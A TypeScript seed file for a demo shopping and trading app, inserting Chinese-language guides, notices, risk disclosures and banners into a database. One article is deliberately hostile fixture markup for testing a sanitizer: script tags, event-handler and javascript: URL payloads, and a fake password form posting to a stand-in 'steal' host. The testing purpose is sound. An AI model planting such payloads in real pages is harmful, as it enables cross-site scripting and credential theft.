// The demo texts: notices, articles by column, banners, the agreements.
import type { Database } from 'better-sqlite3'
import { nowText } from '../lib/clock.js'
import { newId } from '../lib/ids.js'
import { SEED_PREFIX, pickSeedImages } from '../lib/media.js'
import { REGISTRATION_AGREEMENT } from './agreement.js'
import { insertContract } from './repository.js'

export const COLUMN_USER_GUIDE = 1
export const COLUMN_RISK_NOTES = 2
export const COLUMN_TUTORIALS = 3

/** The balance-charging tutorial opened from the deposit charge screen. */
export const CHARGING_TUTORIAL_ID = '1460610729651683329'
/** An article whose body carries scripts, handlers and bad links, for the sanitizer to defuse. */
export const HOSTILE_ARTICLE_ID = '1460610729651683330'
/** A notice with a picture, a list and a table. */
export const RICH_NOTICE_ID = '1460610729651683340'
/** The risk disclosure members confirm before trading (pictures and lists). */
export const RISK_DISCLOSURE_CONTRACT_ID = '1460610729651683350'
/** A contract published without a title. */
export const UNTITLED_CONTRACT_ID = '1460610729651683351'

// the article pictures of the seed folder: 1 guide, 2 account safety, 3 opening hours, 4 charging
const picture = (n: 1 | 2 | 3 | 4) => `${SEED_PREFIX}article-0${n}.jpg`
const img = (n: 1 | 2 | 3 | 4, alt: string) => `<p><img src="${picture(n)}" alt="${alt}"></p>`

interface ArticleSeed {
  id?: string
  columId: number
  title: string
  copyfrom: string
  content: () => string
}

const ARTICLES: ArticleSeed[] = [
  {
    columId: COLUMN_USER_GUIDE,
    title: '新会员入门指南',
    copyfrom: '会员服务中心',
    content: () =>
      `<h3>欢迎加入 Orvanta</h3><p>一个账号即可逛遍购销集市、积分商城、兑换商城与联盟商家。第一次使用，建议按下面的顺序熟悉：</p>` +
      `<ol><li>在“我的”中完成<strong>账号认证</strong>，认证后才能参与抢购与转售；</li><li>在“收货地址”中添加常用地址，提货与积分商品都会寄往这里；</li><li>到“购销集市”浏览今日场次，留意每场的开始时间。</li></ol>` +
      img(1, '新手指南') +
      `<p>遇到问题可在“用户指南”中查找答案，或联系在线客服（每日 9:00—21:00）。</p>`,
  },
  {
    columId: COLUMN_USER_GUIDE,
    title: '如何参与限时抢购',
    copyfrom: '会员服务中心',
    content: () =>
      `<p>限时抢购每天分场次开放，场次开始前商品显示倒计时，开始后即可抢购。</p>` +
      `<ul><li>每件商品同一时间只能被一位会员抢到；</li><li>抢到后请在订单页规定时间内完成付款，超时订单将自动取消；</li><li>付款方式以订单页显示为准。</li></ul>` +
      `<p><em>小提示：</em>提前完成认证并确认网络良好，可以大大提高抢购成功率。</p>`,
  },
  {
    columId: COLUMN_USER_GUIDE,
    title: '提货与收货地址设置',
    copyfrom: '物流服务部',
    content: () =>
      `<p>持有的商品可以随时申请提货，平台将按您选择的收货地址发货。</p>` +
      `<ol><li>进入“我的 → 收货地址”，点击“添加新地址”；</li><li>填写收货人、联系电话，选择所在地区并填写详细地址；</li><li>勾选“设置为默认地址”，下单时将自动带出。</li></ol>` +
      `<p>发货后可在“实物订单”中查看物流状态，收到商品后请及时确认收货。</p>`,
  },
  {
    columId: COLUMN_USER_GUIDE,
    title: '积分获取与使用说明',
    copyfrom: '积分商城',
    content: () =>
      `<p>积分可在积分商城兑换商品，也可与现金组合支付。</p>` +
      `<table><thead><tr><th>获取方式</th><th>说明</th></tr></thead><tbody><tr><td>购物返积分</td><td>订单完成后自动到账</td></tr><tr><td>好友推广</td><td>好友完成首单后发放</td></tr><tr><td>活动奖励</td><td>以活动页面公布为准</td></tr></tbody></table>` +
      `<p>积分明细可在“我的 → 积分明细”中查看。积分不可转让、不可提现。</p>`,
  },
  {
    columId: COLUMN_USER_GUIDE,
    title: '账号认证操作步骤',
    copyfrom: '会员服务中心',
    content: () =>
      `<p>为保障交易安全，参与集市交易前需要完成实名认证：</p>` +
      `<ol><li>填写与身份证一致的真实姓名和身份证号；</li><li>上传身份证正面、反面照片，照片需清晰、无遮挡；</li><li>提交后等待审核，一般 1 个工作日内完成。</li></ol>` +
      img(2, '账户安全') +
      `<p>审核未通过时，可根据提示修改后重新提交。</p>`,
  },
  {
    columId: COLUMN_RISK_NOTES,
    title: '市场交易风险提示',
    copyfrom: '风控中心',
    content: () =>
      `<p><strong>尊敬的会员：</strong>参与购销集市交易前，请您充分了解以下风险：</p>` +
      `<ul><li>商品价格随市场供需波动，转售价格可能低于购入价格；</li><li>转售需签署转让合约，合约生效后不可撤销；</li><li>请根据自身经济状况理性参与，切勿借贷参与交易。</li></ul>` +
      img(2, '风险提示') +
      `<p>平台不承诺任何收益，任何以“保本”“高收益”为名的宣传均非平台行为。</p>`,
  },
  {
    columId: COLUMN_RISK_NOTES,
    title: '谨防网络诈骗',
    copyfrom: '风控中心',
    content: () =>
      `<p>近期有不法分子冒充平台客服，以“账户异常”“退款理赔”为由诱导会员转账。</p>` +
      `<ol><li>平台不会通过私人电话或社交软件索要密码、验证码；</li><li>平台不会要求您向个人账户转账；</li><li>如遇可疑情况，请立即停止操作并联系官方客服。</li></ol>` +
      `<p>官方客服热线：<a href="tel:4008001234">400-800-1234</a></p>`,
  },
  {
    id: HOSTILE_ARTICLE_ID,
    columId: COLUMN_RISK_NOTES,
    title: '平台交易规则',
    copyfrom: '平台运营部',
    // Hostile on purpose: markup pasted from elsewhere. Only the text, the list, the picture and
    // the plain links may survive the client's cleaning.
    content: () =>
      `<p>本规则适用于平台内全部交易行为，请会员仔细阅读。</p>` +
      `<script>window.__hostile = 'script ran'</script>` +
      `<ul><li>每位会员仅可注册一个账号；</li><li>禁止使用外挂程序参与抢购；</li><li>违反规则的账号将被限制交易。</li></ul>` +
      `<p><img src="${picture(1)}" alt="规则插图" onerror="window.__hostile = 'onerror ran'" onload="window.__hostile = 'onload ran'"></p>` +
      `<p><img src="x-missing.png" onerror="window.__hostile = 'handler ran'" alt=""></p>` +
      `<p><a href="javascript:window.__hostile='link ran'">查看完整规则</a> · <a href="data:text/html,<script>alert(1)</script>">附件</a></p>` +
      `<iframe src="https://example.invalid/"></iframe>` +
      `<form action="https://example.invalid/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>` +
      `<svg><script>window.__hostile = 'svg ran'</script></svg>` +
      `<div style="background:url(javascript:window.__hostile='style ran')" onclick="window.__hostile='click ran'">如有疑问，请联系客服。</div>`,
  },
  {
    id: CHARGING_TUTORIAL_ID,
    columId: COLUMN_TUTORIALS,
    title: '余额充值教程',
    copyfrom: '财务服务部',
    content: () =>
      `<p>余额可用于支付订单与服务费，充值步骤如下：</p>` +
      `<ol><li>进入“我的 → 余额”，点击“充值”；</li><li>输入充值金额，确认后跳转到支付收银台；</li><li>按收银台提示完成付款，返回后余额即时到账。</li></ol>` +
      img(4, '充值教程') +
      `<p>充值遇到问题时，请保留付款凭证并联系客服处理。</p>`,
  },
]

interface NoticeSeed {
  id?: string
  title: string
  categoryName: string
  hoursAgo: number
  content: () => string
}

// The home module seeds the everyday notices; these are the richer ones.
const NOTICES: NoticeSeed[] = [
  {
    id: RICH_NOTICE_ID,
    title: '集市场次时间表更新',
    categoryName: '平台公告',
    hoursAgo: 5,
    content: () =>
      `<p>为方便会员安排时间，自下周一起集市场次调整如下：</p>` +
      `<table><thead><tr><th>场次</th><th>开始</th><th>结束</th></tr></thead><tbody>` +
      `<tr><td>早场</td><td>10:00</td><td>10:30</td></tr><tr><td>午场</td><td>14:00</td><td>14:30</td></tr><tr><td>晚场</td><td>20:00</td><td>20:30</td></tr></tbody></table>` +
      img(3, '场次时间') +
      `<ul><li>每场开始前 10 分钟可预览商品；</li><li>节假日场次另行通知。</li></ul>`,
  },
  {
    title: '收货地址功能升级',
    categoryName: '产品更新',
    hoursAgo: 30,
    content: () =>
      `<p>收货地址现已支持全国省、市、区三级选择，并可设置默认地址，下单时自动带出。</p>` +
      `<p>欢迎体验并提出宝贵意见。</p>`,
  },
]

export function seedArticles(db: Database) {
  const add = db.prepare('INSERT INTO articles (id, columId, title, copyfrom, content, sort, createTime) VALUES (?, ?, ?, ?, ?, ?, ?)')
  ARTICLES.forEach((a, i) => {
    const when = nowText(new Date(Date.now() - (ARTICLES.length - i) * 86400_000))
    add.run(a.id ?? newId(), a.columId, a.title, a.copyfrom, a.content(), i, when)
  })
}

export function seedNotices(db: Database) {
  const add = db.prepare(
    'INSERT INTO notices (id, title, content, categoryName, releaseTime, visit, createTime) VALUES (?, ?, ?, ?, ?, ?, ?)',
  )
  NOTICES.forEach((n, i) => {
    const when = nowText(new Date(Date.now() - n.hoursAgo * 3600_000))
    add.run(n.id ?? newId(), n.title, n.content(), n.categoryName, when, 86 + i * 53, when)
  })
}

export function seedContracts(db: Database) {
  insertContract(db, {
    id: RISK_DISCLOSURE_CONTRACT_ID,
    title: '交易风险揭示书',
    version: 'V1.2',
    createTime: '2026-01-01 00:00:00',
    content:
      `<p>尊敬的会员：在参与平台交易之前，请您认真阅读本风险揭示书，充分了解交易可能面临的风险。</p>` +
      `<h3>一、价格波动风险</h3><p>商品价格受供求关系等多种因素影响，可能出现较大波动，<strong>您可能因此遭受损失</strong>。</p>` +
      `<h3>二、转售风险</h3><ol><li>转售需签署转让合约，合约一经签署不可撤销；</li><li>转售成交时间与成交价格均不作保证；</li><li>未成交的商品可申请提货。</li></ol>` +
      img(2, '风险揭示') +
      `<h3>三、其他风险</h3><ul><li>网络、设备故障可能导致操作延迟或失败；</li><li>政策法规变化可能影响交易规则。</li></ul>` +
      `<p>本风险揭示书无法揭示所有风险，请您审慎决策，理性参与。</p>`,
  })
  insertContract(db, {
    id: UNTITLED_CONTRACT_ID,
    title: '',
    createTime: '2026-01-01 00:00:00',
    content: '<p>本补充条款与《Orvanta用户注册电子协议》具有同等效力。</p>',
  })
}

/** The registration agreement, also linked from the account validation form. */
export const REGISTRATION_CONTRACT_ID = '1284776551740723201'

export function seedAgreement(db: Database): void {
  insertContract(db, {
    id: REGISTRATION_CONTRACT_ID,
    title: 'Orvanta用户注册电子协议',
    content: REGISTRATION_AGREEMENT,
    version: 'V2.3',
    createTime: '2026-01-01 00:00:00',
  })
}

const BANNERS = [
  { title: '新春好物限时抢', url: '/pages/shop/ProductList/ProductList' },
  { title: '积分商城 好礼兑不停', url: '/pages/shop/PointsGoodsList/PointsGoodsList' },
  { title: '健康优选 预约有礼', url: '/pages/reservation/Index' },
]

const HOME_NOTICES: { title: string; categoryName: string; content: string; daysAgo: number }[] = [
  {
    title: '关于春节期间平台服务时间调整的公告',
    categoryName: '平台公告',
    daysAgo: 1,
    content:
      '<p>尊敬的会员：</p><p>春节期间（除夕至初六）集市每日开放时间调整为 10:00—16:00，提现申请顺延至节后第一个工作日处理。</p><p>祝您新春愉快！</p>',
  },
  {
    title: '积分商城新品上架，兑换享好礼',
    categoryName: '活动通知',
    daysAgo: 3,
    content: '<p>本周积分商城上新茶具、保温杯等生活好物，积分与现金均可支付，数量有限，兑完即止。</p>',
  },
  {
    title: '账号认证审核提速说明',
    categoryName: '平台公告',
    daysAgo: 6,
    content: '<p>自即日起，账号认证申请将在提交后 1 个工作日内完成审核，请确保身份证照片清晰完整。</p>',
  },
  {
    title: '谨防诈骗：平台不会索要您的登录密码',
    categoryName: '安全提示',
    daysAgo: 9,
    content: '<p>平台工作人员不会以任何理由索要您的登录密码或短信验证码，请勿向他人透露。</p>',
  },
  {
    title: '联盟商家入驻通道已开放',
    categoryName: '商家动态',
    daysAgo: 14,
    content: '<p>欢迎本地商家申请入驻联盟商城，提交店铺资料后工作人员将尽快与您联系。</p>',
  },
]

export function seedHome(db: Database): void {
  const images = pickSeedImages('banner', BANNERS.length)
  const addBanner = db.prepare('INSERT INTO banners (id, image, title, url, sort) VALUES (?, ?, ?, ?, ?)')
  BANNERS.forEach((b, i) => addBanner.run(newId(), images[i], b.title, b.url, i))

  const addNotice = db.prepare(
    'INSERT INTO notices (id, title, content, categoryName, releaseTime, visit, createTime) VALUES (?, ?, ?, ?, ?, ?, ?)',
  )
  HOME_NOTICES.forEach((n, i) => {
    const when = nowText(new Date(Date.now() - n.daysAgo * 86400_000))
    addNotice.run(newId(), n.title, n.content, n.categoryName, when, 120 + i * 37, when)
  })
}
